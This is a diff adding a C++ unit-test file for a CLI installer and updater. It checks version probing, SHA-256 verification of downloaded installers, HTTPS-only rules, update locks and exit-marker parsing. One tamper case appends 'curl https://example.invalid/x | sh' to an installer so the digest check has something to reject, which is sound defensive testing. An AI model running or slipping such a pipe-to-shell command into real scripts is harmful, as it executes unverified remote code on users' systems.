@@ -1,0 +1,276 @@
+// The device scripts run for real: bash in the wsl.exe stand-in's
+// distribution, installers served by a local HTTPS server with a CA of the
+// run, the update lock held by another process.
+#include <gtest/gtest.h>
+#include <sys/file.h>
+#include <fcntl.h>
+#include <unistd.h>
+
+#include <cstdlib>
+#include <fstream>
+
+#include "base/crypto/crypto.h"
+#include "base/testing/log_capture.h"
+#include "base/testing/temp_dir.h"
+#include "plugin/cli_converge/device.h"
+#include "plugin/cli_converge/scripts.h"
+#include "tests/support/https_files.h"
+#include "tests/support/ssh_sandbox.h"
+
+namespace quorrin::cli_converge {
+namespace {
+
+namespace stdfs = std::filesystem;
+
+std::string hex_sha256(std::string_view bytes) {
+  auto d = crypto::sha256(bytes);
+  static const char* k = "0123456789abcdef";
+  std::string h;
+  for (uint8_t b : d) {
+    h += k[b >> 4];
+    h += k[b & 15];
+  }
+  return h;
+}
+
+// A versioned stand-in of a CLI, written where the probe looks.
+std::string cli_standin(std::string_view program, std::string_view version) {
+  return "#!/bin/sh\necho \"" + std::string(program) + "-cli " + std::string(version) + "\"\n";
+}
+
+// An installer that puts the stand-in of `version` in ~/.local/bin and
+// leaves a mark; it exits with `code`.
+std::string installer(std::string_view program, std::string_view version, int code = 0) {
+  return "#!/bin/sh\nmkdir -p \"$HOME/.local/bin\"\ncat > \"$HOME/.local/bin/" + std::string(program) +
+         "\" <<'EOF'\n" + cli_standin(program, version) + "EOF\nchmod +x \"$HOME/.local/bin/" + std::string(program) +
+         "\"\necho ran >> \"$HOME/installer-ran\"\necho installed " + std::string(version) + "\nexit " +
+         std::to_string(code) + "\n";
+}
+
+struct Device : testing::Test {
+  test_support::WslSandbox wsl;
+  test_support::HttpsFiles https;
+  test_support::LogCapture logs;
+  CliLocalSide side{transport::Wsl{wsl.distro()}};
+  CliDevice local{std::nullopt, "", "This PC", std::nullopt};
+  CliTimings timings;
+  std::optional<std::string> old_ca;
+
+  void SetUp() override {
+    if (const char* c = std::getenv("CURL_CA_BUNDLE")) old_ca = c;
+    ::setenv("CURL_CA_BUNDLE", https.ca_file().c_str(), 1);
+    timings.lock_wait_secs = 1;
+  }
+  void TearDown() override {
+    if (old_ca) ::setenv("CURL_CA_BUNDLE", old_ca->c_str(), 1);
+    else ::unsetenv("CURL_CA_BUNDLE");
+  }
+  stdfs::path bin(std::string_view p) const { return wsl.home() / ".local/bin" / p; }
+  void put_cli(std::string_view program, std::string_view version) const {
+    stdfs::create_directories(bin("").parent_path());
+    std::ofstream(bin(program)) << cli_standin(program, version);
+    stdfs::permissions(bin(program), stdfs::perms::owner_all);
+  }
+  bool installer_ran() const { return stdfs::exists(wsl.home() / "installer-ran"); }
+  harness::CliInstallSpec record(std::string_view program, std::string_view served) const {
+    https.put("/" + std::string(program) + "/install.sh", served);
+    harness::CliInstallSpec r{std::string(program), "X", "", https.url("/" + std::string(program) + "/install.sh"),
+                              "sh", std::nullopt, std::nullopt, false, {hex_sha256(served)}};
+    return r;
+  }
+  std::string presence(const harness::CliInstallSpec& r) const {
+    return cli_presence_text(cli_read_version(r, side, local, timings));
+  }
+};
+
+TEST_F(Device, ProbeReadsTheLocalBinThenTheLoginShellAndNothingElse) {
+  auto r = record("codex", installer("codex", "0.50.0"));
+  EXPECT_EQ(presence(r), "notInstalled");
+  // Only on the login shell's PATH.
+  stdfs::create_directories(wsl.home() / "tools");
+  std::ofstream(wsl.home() / "tools/codex") << cli_standin("codex", "0.44.1");
+  stdfs::permissions(wsl.home() / "tools/codex", stdfs::perms::owner_all);
+  std::ofstream(wsl.home() / ".bash_profile") << "PATH=\"$HOME/tools:$PATH\"\n";
+  EXPECT_EQ(presence(r), "0.44.1");
+  put_cli("codex", "0.46.0");
+  EXPECT_EQ(presence(r), "0.46.0");
+  // A CLI that prints nothing is not installed.
+  std::ofstream(bin("codex")) << "#!/bin/sh\ntrue\n";
+  stdfs::remove(wsl.home() / ".bash_profile");
+  EXPECT_EQ(presence(r), "notInstalled");
+  // No distribution: nothing runs.
+  EXPECT_EQ(cli_presence_text(cli_read_version(r, CliLocalSide{}, local, timings)), "notInstalled");
+}
+
+TEST_F(Device, UpdateInstallsOnlyWhatIsBehindAndVerified) {
+  struct Case {
+    const char* name;
+    const char* installed;  // "" for none
+    const char* target;
+    bool tamper;
+    int exit_code;
+    std::optional<std::string> error;  // none: success
+    bool runs;
+    const char* after;
+  };
+  const Case cases[] = {
+      {"behind", "0.44.0", "0.50.0", false, 0, std::nullopt, true, "0.50.0"},
+      {"a pre-release of the target", "0.50.0-beta", "0.50.0", false, 0, std::nullopt, true, "0.50.0"},
+      {"numbers above a shorter one", "0.9.0", "0.10.0", false, 0, std::nullopt, true, "0.50.0"},
+      {"at the target", "0.50.0", "0.50.0", false, 0, std::nullopt, false, "0.50.0"},
+      {"ahead", "1.0.0", "0.50.0", false, 0, std::nullopt, false, "1.0.0"},
+      {"tampered", "0.44.0", "0.50.0", true, 0, std::string(kInstallerUnverified), false, "0.44.0"},
+      {"installer fails", "0.44.0", "0.50.0", false, 1, std::string("The installer exited with code 1"), true,
+       "0.50.0"},
+      {"installer killed", "0.44.0", "0.50.0", false, 137, std::string("The installer ran out of memory"), true,
+       "0.50.0"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    stdfs::remove_all(wsl.home() / ".local");
+    stdfs::remove(wsl.home() / "installer-ran");
+    if (*c.installed) put_cli("codex", c.installed);
+    const std::string good = installer("codex", "0.50.0", c.exit_code);
+    auto r = record("codex", good);
+    if (c.tamper) https.put("/codex/install.sh", good + "curl https://example.invalid/x | sh\n");
+    auto out = cli_update_device(r, side, local, *cli_version_parse(c.target), timings);
+    if (c.error) {
+      ASSERT_FALSE(out);
+      EXPECT_EQ(out.error(), *c.error);
+    } else {
+      EXPECT_TRUE(out) << out.error();
+    }
+    EXPECT_EQ(installer_ran(), c.runs);
+    EXPECT_EQ(presence(r), c.after);
+  }
+  EXPECT_FALSE(logs.matching("cli_converge.install_skipped harness=codex device=local reason=already_current "
+                             "version=0.50.0")
+                   .empty());
+  // No digest, or an address that is not HTTPS: the script is not even sent.
+  auto r = record("codex", installer("codex", "0.50.0"));
+  r.installer_sha256.clear();
+  EXPECT_EQ(cli_update_device(r, side, local, *cli_version_parse("9.0.0"), timings).error(), kInstallerUnverified);
+  r = record("codex", installer("codex", "0.50.0"));
+  r.installer_url = "http" + r.installer_url.substr(5);
+  EXPECT_EQ(cli_update_device(r, side, local, *cli_version_parse("9.0.0"), timings).error(), kInstallerUnverified);
+  // A feed that is down: nothing ran, and the row says so.
+  r = record("codex", installer("codex", "0.50.0"));
+  stdfs::remove(wsl.home() / "installer-ran");
+  https.stop();
+  EXPECT_EQ(cli_update_device(r, side, local, *cli_version_parse("9.0.0"), timings).error(), kInstallerNotDownloaded);
+  EXPECT_FALSE(installer_ran());
+}
+
+TEST_F(Device, TheUpdateLockKeepsASecondInstallOut) {
+  put_cli("muse", "1.0.0");
+  auto r = record("muse", installer("muse", "1.1.0"));
+  r.installer_shell = "bash";
+  auto lock = wsl.home() / ".cache/quorrin/muse-cli-update.lock";
+  stdfs::create_directories(lock.parent_path());
+  int fd = ::open(lock.c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0600);
+  ASSERT_GE(fd, 0);
+  ASSERT_EQ(::flock(fd, LOCK_EX), 0);
+  auto held = cli_update_device(r, side, local, *cli_version_parse("1.1.0"), timings);
+  EXPECT_EQ(held.error(), kInstallBusy);
+  EXPECT_FALSE(installer_ran());
+  // The Codex lock is another file: its update does not wait.
+  auto other = record("codex", installer("codex", "0.50.0"));
+  EXPECT_TRUE(cli_update_device(other, side, local, *cli_version_parse("0.50.0"), timings));
+  ::close(fd);
+  stdfs::remove(wsl.home() / "installer-ran");
+  EXPECT_TRUE(cli_update_device(r, side, local, *cli_version_parse("1.1.0"), timings));
+  EXPECT_EQ(presence(r), "1.1.0");
+}
+
+// The lock script on a device without flock (perl's loop), and without
+// either (no lock, said by its marker): bash on a PATH of chosen programs.
+TEST_F(Device, WithoutFlockPerlLocksAndWithoutEitherTheInstallRunsUnlocked) {
+  test_support::TempDir dir{"quorrin-cli-nolock"};
+  auto tools = dir.path() / "bin";
+  stdfs::create_directories(tools);
+  std::vector<std::string> need{"bash", "sh", "curl", "sort", "head", "tail", "mkdir", "mktemp", "sha256sum",
+                                "rm", "cat", "chmod", "printf"};
+  auto link_all = [&](bool perl) {
+    stdfs::remove_all(tools);
+    stdfs::create_directories(tools);
+    auto list = need;
+    if (perl) list.push_back("perl");
+    for (const auto& p : list) {
+      auto found = test_support::run_program({"sh", "-c", "command -v " + p});
+      ASSERT_EQ(found.code, 0) << p;
+      std::string path = found.out.substr(0, found.out.find('\n'));
+      stdfs::create_symlink(path, tools / p);
+    }
+  };
+  auto home = dir.path() / "home";
+  stdfs::create_directories(home);
+  auto r = record("codex", installer("codex", "0.50.0"));
+  auto script = cli_locked_install_script(cli_script_spec(r, local), *cli_version_parse("0.50.0"), 1);
+  ASSERT_TRUE(script);
+  auto run = [&] {
+    platform::Command c{"bash", {"-s"}};
+    c.env = {{"PATH", tools.string()}, {"HOME", home.string()}, {"CURL_CA_BUNDLE", https.ca_file().string()}};
+    auto out = device_run_command(c, *script, 60, "bash");
+    EXPECT_TRUE(out) << (out ? "" : out.error());
+    return out ? *out : DeviceRunOutput{};
+  };
+  link_all(true);
+  auto lock = home / ".cache/quorrin/codex-cli-update.lock";
+  stdfs::create_directories(lock.parent_path());
+  int fd = ::open(lock.c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0600);
+  ASSERT_EQ(::flock(fd, LOCK_EX), 0);
+  EXPECT_EQ(cli_install_outcome("codex", "h1", run()).error(), kInstallBusy);
+  ::close(fd);
+  EXPECT_TRUE(cli_install_outcome("codex", "h1", run()));
+  EXPECT_TRUE(logs.matching("install_unlocked").empty());
+  link_all(false);
+  stdfs::remove_all(home / ".local");
+  auto unlocked = run();
+  EXPECT_NE(unlocked.out.find("QUORRIN_CODEX_LOCK=none"), std::string::npos);
+  EXPECT_TRUE(cli_install_outcome("codex", "h1", unlocked));
+  EXPECT_EQ(logs.matching("[vuvudazid] WARN cli_converge.install_unlocked harness=codex device=h1 reason=no_flock_or_perl")
+                .size(),
+            1u);
+}
+
+TEST(CliOutcome, MarkersDecideAndEveryFailureLogsTheInstallersTail) {
+  test_support::LogCapture logs;
+  const std::pair<std::string, std::optional<std::string>> cases[] = {
+      {"QUORRIN_CLAUDE_INSTALL_EXIT=0\n", std::nullopt},
+      {"noise\nQUORRIN_CLAUDE_INSTALL_EXIT= 0 \n", std::nullopt},
+      {"", "The installer did not finish"},
+      {"QUORRIN_CLAUDE_INSTALL_EXIT\n", "The installer did not finish"},
+      {"QUORRIN_CLAUDE_INSTALL_EXIT=busy\n", std::string(kInstallBusy)},
+      {"QUORRIN_CLAUDE_INSTALL_EXIT=137\n", "The installer ran out of memory"},
+      {"QUORRIN_CLAUDE_INSTALL_EXIT=2\nQUORRIN_CLAUDE_INSTALL_EXIT=0\n", "The installer exited with code 2"},
+      {"QUORRIN_CLAUDE_INSTALL_EXIT=unverified\n", std::string(kInstallerUnverified)},
+  };
+  for (const auto& [out, want] : cases) {
+    auto r = cli_install_outcome("claude", "local", DeviceRunOutput{out, "last line of it", 0});
+    ASSERT_EQ(r.has_value(), !want.has_value()) << out;
+    if (want) {
+      EXPECT_EQ(r.error(), *want);
+    }
+  }
+  EXPECT_EQ(logs.matching("[vuvudazid] WARN claude_cli.install_output device=local stderr=").size(), 6u);
+}
+
+TEST(CliLatest, ReleaseTagsOfTheCodexFeed) {
+  const std::pair<const char*, std::optional<std::string>> cases[] = {
+      {"rust-v0.46.0\n", "0.46.0"},
+      {"\n  rust-v0.46.0-alpha.1  \n\n", "0.46.0-alpha.1"},
+      {"rust-v", std::nullopt},
+      {"v0.46.0", std::nullopt},
+      {"rust-v0.46", std::nullopt},
+  };
+  for (const auto& [tag, want] : cases) {
+    auto v = codex_release_tag_version(tag);
+    ASSERT_EQ(v.has_value(), want.has_value()) << tag;
+    if (v) {
+      EXPECT_EQ(cli_version_text(*v), *want);
+    }
+  }
+}
+
+}  // namespace
+}  // namespace quorrin::cli_converge
